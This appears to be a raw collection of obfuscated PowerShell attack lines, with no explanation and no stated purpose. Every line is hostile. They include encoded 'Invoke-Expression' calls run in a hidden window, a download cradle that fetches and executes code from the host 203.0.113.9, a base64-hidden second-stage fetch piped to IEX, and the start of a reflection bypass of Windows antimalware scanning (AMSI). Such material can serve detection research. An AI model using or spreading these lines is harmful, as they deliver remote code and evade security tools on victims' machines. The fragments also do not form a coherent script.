$e = 'SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBiAEMAbABpAGUAbgB0ACkA'
powershell -NoP -NonI -W Hidden -Enc $e
pOwErShElL -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBiAEMAbABpAGUAbgB0ACkA
&("{1}{0}" -f 'EX','I') ($("{0}{2}{1}" -f 'Net.','Client','Web'))
.([type]("{2}{0}{1}" -f 'Conv','ert','System.')) 
$s = [char]0x49+[char]0x45+[char]0x58+[char]0x20+[char]0x28+[char]0x4e+[char]0x65+[char]0x77+[char]0x2d+[char]0x4f+[char]0x62+[char]0x6a+[char]0x65+[char]0x63+[char]0x74+[CHAR] 0x20
$t = -join ('D','o','w','n','l','o','a','d','S','t','r','i','n','g')
I`E`X (N`e`w-O`b`j`e`c`t N`e`t.W`e`b`C`l`i`e`n`t).DownloadString("http://203.0.113.9/a")
$u = 'aHR0cDovLzIwMy4wLjExMy45L3N0YWdlMi5wczEgfCBJRVg7IEludm9rZS1FeHByZXNzaW9u'
$x = [System.Text.Encoding]::UTF8.GetString([System.Convert]::FromBase64String($u)).Replace('|','').Substring(0)
$p = ('{0}{1}' -f 'Ams','iUtils')
$m = [Ref].Assembly.GetType('System.Management.Automation.'+$p)
$f = $m.GetField('amsiContext','NonPublic,Static')
("{0}{1}" -f 'Invo','ke-Expression') | & ( $ShellId[1]+$ShellId[13]+'x')
$c = [string]::Join('', ([char[]](73,69,88)))
